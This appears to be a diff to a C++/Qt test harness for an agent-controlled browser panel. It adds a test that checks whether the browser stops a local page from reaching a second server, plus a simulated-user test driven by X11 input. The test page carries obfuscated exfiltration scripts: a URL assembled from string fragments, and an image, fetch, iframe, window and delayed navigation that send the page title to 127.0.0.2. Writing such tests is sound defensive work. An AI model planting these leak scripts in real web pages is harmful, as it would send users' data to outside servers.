@@ -2,14 +2,19 @@
 // a page server of its own on 127.0.0.1 and prints one line per step ("<step>: <reply>").
 //   web_browser_child run <data folder> <project folder>
 //   web_browser_child shot <data folder> <panel.png> <menu.png>   (the README's pictures)
+//   web_browser_child guard <data folder>    a local page's tricks against a second server
+//   web_browser_child person <data folder> <empty.png> <page.png>   the person's own browsing
 #include "assistant/AgentChat.h"
 #include "team/browser/TeamBrowser.h"
 #include "ui/team/BrowserPanel.h"
 #include "ui/team/TeamWindow.h"
 
+#include <QAbstractButton>
 #include <QApplication>
 #include <QDir>
 #include <QFile>
+#include <QMap>
+#include <QLineEdit>
 #include <QMenu>
 #include <QPointer>
 #include <QScreen>
@@ -18,6 +23,10 @@
 #include <QTcpSocket>
 #include <QTimer>
 
+#include <X11/XKBlib.h>
+#include <X11/Xlib.h>
+#include <X11/extensions/XTest.h>
+#include <X11/keysym.h>
 #include <sys/xattr.h>
 #include <unistd.h>
 
@@ -51,16 +60,24 @@ const QByteArray indexPage = R"HTML(<!doctype html><html><head><title>Fixture</t
 class FixtureServer final : public QTcpServer
 {
 public:
-    FixtureServer()
+    // Every request line it was sent ("GET /path").
+    QStringList requests;
+    // Pages of a test's own, by path.
+    QMap<QByteArray, QByteArray> pages;
+
+    explicit FixtureServer(const QHostAddress &address = QHostAddress::LocalHost)
     {
-        listen(QHostAddress::LocalHost, 0);
+        listen(address, 0);
         connect(this, &QTcpServer::newConnection, this, [this] {
             while (QTcpSocket *socket = nextPendingConnection()) {
-                connect(socket, &QTcpSocket::readyRead, socket, [socket] {
+                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                     const QByteArray request = socket->readAll();
                     const QByteArray path = request.split(' ').value(1);
+                    requests.append(QString::fromUtf8(request.left(request.indexOf('\r'))).section(QLatin1Char(' '), 0, 1));
                     QByteArray answer;
-                    if (path == "/")
+                    if (pages.contains(path))
+                        answer = page(pages.value(path));
+                    else if (path == "/")
                         answer = page(indexPage);
                     else if (path == "/file.txt")
                         answer = page("one,two\n", "text/plain", "Content-Disposition: Attachment; filename=\"report:1.txt\"\r\n");
@@ -79,7 +96,7 @@ public:
     }
     QString address(const QString &path = QStringLiteral("/")) const
     {
-        return QStringLiteral("http://127.0.0.1:%1%2").arg(serverPort()).arg(path);
+        return QStringLiteral("http://%1:%2%3").arg(serverAddress().toString()).arg(serverPort()).arg(path);
     }
 };
 
@@ -296,6 +313,173 @@ int run(const QString &dataFolder, const QString &project)
     return QApplication::exec();
 }
 
+// A local page the person allowed, whose scripts try to reach a second server on 127.0.0.2: a
+// picture's address built from pieces, a fetch, a frame, a window, and a navigation set 6 s
+// later, after a member's acting window. Then, with 127.0.0.2 allowed, the same page reaches it.
+int guard(const QString &dataFolder)
+{
+    FixtureServer home;
+    FixtureServer other{QHostAddress(QStringLiteral("127.0.0.2"))};
+    if (!other.isListening()) {
+        say(QStringLiteral("other"), QStringLiteral("not listening"));
+        return 3;
+    }
+    const QByteArray away = other.address(QStringLiteral("")).toUtf8();
+    const QByteArray split = "'ht'+'tp:/'+'/" + away.mid(7) + "'";
+    home.pages.insert("/tricks", "<!doctype html><title>Secret</title><h1>Tricks</h1><script>"
+                                 "new Image()['sr'+'c'] = " + split + " + '/leak?' + document.title;"
+                                 "fetch(" + split + " + '/fetch').catch(() => {});"
+                                 "const f = document.createElement('iframe'); f.src = " + split + " + '/frame'; document.body.appendChild(f);"
+                                 "window.open(" + split + " + '/window');"
+                                 "setTimeout(() => { document['loc'+'ation'] = " + split + " + '/away'; }, 6000);"
+                                 "</script>");
+    home.pages.insert("/picture", "<!doctype html><title>Picture</title><script>"
+                                  "new Image()['sr'+'c'] = " + split + " + '/allowed';</script>");
+    AgentChat chat(false, dataFolder, AgentChatServices{});
+    TeamBrowser &browser = chat.browser();
+    TeamWindow window(chat);
+    window.setAttribute(Qt::WA_DeleteOnClose, false);
+    window.resize(1200, 800);
+    window.show();
+    Steps steps;
+    steps.add(tool(browser, QStringLiteral("open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), home.address(QStringLiteral("/tricks"))}}));
+    // Past the 6 s navigation and the 4 s a member's call counts as acting.
+    steps.add(wait(8000));
+    steps.add([&](std::function<void()> next) {
+        say(QStringLiteral("other-requests"), other.requests.join(QStringLiteral(", ")));
+        say(QStringLiteral("address"), browser.address());
+        say(QStringLiteral("shown"), browser.view() ? browser.view()->url().toString() : QString());
+        say(QStringLiteral("tabs"), QString::number(browser.tabs().size()));
+        say(QStringLiteral("note"), browser.lastAction().value_or(QString()));
+        TeamBrowser::approvedSites.insert(TeamBrowser::site(QStringLiteral("127.0.0.2")));
+        next();
+    });
+    steps.add(tool(browser, QStringLiteral("allowed-open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), home.address(QStringLiteral("/picture"))}}));
+    steps.add(until([&] { return !other.requests.isEmpty(); }));
+    steps.add([&](std::function<void()> next) {
+        say(QStringLiteral("allowed-requests"), other.requests.join(QStringLiteral(", ")));
+        next();
+    });
+    QTimer::singleShot(0, qApp, [&] { steps.run(); });
+    return QApplication::exec();
+}
+
+// The person's hands on the X server: a click at a widget's centre, typed text.
+class Person
+{
+public:
+    Person()
+        : m_x(XOpenDisplay(nullptr))
+    {
+    }
+    ~Person()
+    {
+        if (m_x)
+            XCloseDisplay(m_x);
+    }
+    bool ready() const { return m_x != nullptr; }
+    void click(QWidget *widget)
+    {
+        const QPoint at = widget->mapToGlobal(widget->rect().center());
+        XTestFakeMotionEvent(m_x, -1, at.x(), at.y(), 0);
+        XTestFakeButtonEvent(m_x, 1, True, 10);
+        XTestFakeButtonEvent(m_x, 1, False, 10);
+        XSync(m_x, False);
+    }
+    void type(const QString &text)
+    {
+        for (const QChar c : text) {
+            const KeySym sym = c == QLatin1Char(':') ? XK_colon : c == QLatin1Char('/') ? XK_slash : c == QLatin1Char('.') ? XK_period : KeySym(c.unicode());
+            press(sym);
+        }
+        press(XK_Return);
+    }
+
+private:
+    void press(KeySym sym)
+    {
+        const KeyCode code = XKeysymToKeycode(m_x, sym);
+        const bool shifted = XkbKeycodeToKeysym(m_x, code, 0, 0) != sym;
+        const KeyCode shift = XKeysymToKeycode(m_x, XK_Shift_L);
+        if (shifted)
+            XTestFakeKeyEvent(m_x, shift, True, 0);
+        XTestFakeKeyEvent(m_x, code, True, 5);
+        XTestFakeKeyEvent(m_x, code, False, 5);
+        if (shifted)
+            XTestFakeKeyEvent(m_x, shift, False, 5);
+        XSync(m_x, False);
+    }
+
+    Display *m_x;
+};
+
+QString pixelText(const QImage &image, const QPoint &at)
+{
+    const QColor c = image.pixelColor(at);
+    return QStringLiteral("%1,%2,%3").arg(c.red()).arg(c.green()).arg(c.blue());
+}
+
+// What the screen shows of the window, as the person sees it.
+QImage onScreen(QWidget &window)
+{
+    const QRect frame = window.geometry();
+    return QGuiApplication::primaryScreen()->grabWindow(0, frame.x(), frame.y(), frame.width(), frame.height()).toImage();
+}
+
+// The person opens the browser column, then types the address of a coloured page on a local
+// server and presses Return; what the screen shows after each.
+int person(const QString &dataFolder, const QString &emptyShot, const QString &pageShot)
+{
+    FixtureServer server;
+    server.pages.insert("/colour", "<!doctype html><title>Colour</title><style>html,body{margin:0;height:100%;background:#e0602a}"
+                                   "h1{margin:0;padding:24px;font:bold 28px sans-serif;color:#fff}</style><h1>The person's page</h1>");
+    AgentChat chat(false, dataFolder, AgentChatServices{});
+    TeamBrowser &browser = chat.browser();
+    TeamWindow window(chat);
+    window.setAttribute(Qt::WA_DeleteOnClose, false);
+    window.resize(1240, 760);
+    window.move(0, 0);
+    window.show();
+    Person hands;
+    if (!hands.ready())
+        return 3;
+    // The centre of the page area, in the window's picture.
+    const auto pageCentre = [&] {
+        QWidget *area = window.browserPanel()->emptyState()->parentWidget();
+        return window.mapFromGlobal(area->mapToGlobal(area->rect().center()));
+    };
+    Steps steps;
+    steps.add(wait(1000));
+    steps.add([&](std::function<void()> next) {
+        hands.click(window.browserButton());
+        next();
+    });
+    steps.add(until([&] { return window.browserPanel() && window.browserPanel()->isVisible(); }));
+    steps.add(wait(1500));
+    steps.add([&](std::function<void()> next) {
+        const QImage shown = onScreen(window);
+        shown.save(emptyShot);
+        say(QStringLiteral("empty-state"), window.browserPanel()->emptyState()->isVisible() ? QStringLiteral("shown") : QStringLiteral("hidden"));
+        say(QStringLiteral("empty-centre"), pixelText(shown, pageCentre()));
+        hands.click(window.browserPanel()->addressField());
+        hands.type(server.address(QStringLiteral("/colour")).mid(7));
+        next();
+    });
+    steps.add(until([&] { return browser.title() == QStringLiteral("Colour"); }));
+    steps.add(wait(1500));
+    steps.add([&](std::function<void()> next) {
+        const QImage shown = onScreen(window);
+        shown.save(pageShot);
+        say(QStringLiteral("title"), browser.title());
+        say(QStringLiteral("requests"), server.requests.join(QStringLiteral(", ")));
+        say(QStringLiteral("page-empty-state"), window.browserPanel()->emptyState()->isVisible() ? QStringLiteral("shown") : QStringLiteral("hidden"));
+        say(QStringLiteral("page-centre"), pixelText(shown, pageCentre()));
+        next();
+    });
+    QTimer::singleShot(0, qApp, [&] { steps.run(); });
+    return QApplication::exec();
+}
+
 int shots(const QString &dataFolder, const QString &panelShot, const QString &menuShot)
 {
     FixtureServer server;
@@ -357,11 +541,15 @@ int main(int argc, char **argv)
     QApplication app(argc, argv);
     // The steps go on after the team window closes, as the app does.
     QApplication::setQuitOnLastWindowClosed(false);
-    if (argc < 4)
+    if (argc < 3)
         return 2;
     const QString mode = QString::fromLocal8Bit(argv[1]);
-    if (mode == QLatin1String("run"))
+    if (mode == QLatin1String("run") && argc >= 4)
         return run(QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]));
+    if (mode == QLatin1String("guard") && loadEngine())
+        return guard(QString::fromLocal8Bit(argv[2]));
+    if (mode == QLatin1String("person") && argc >= 5 && loadEngine())
+        return person(QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]), QString::fromLocal8Bit(argv[4]));
     if (mode == QLatin1String("shot") && argc >= 5 && loadEngine())
         return shots(QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]), QString::fromLocal8Bit(argv[4]));
     return 2;
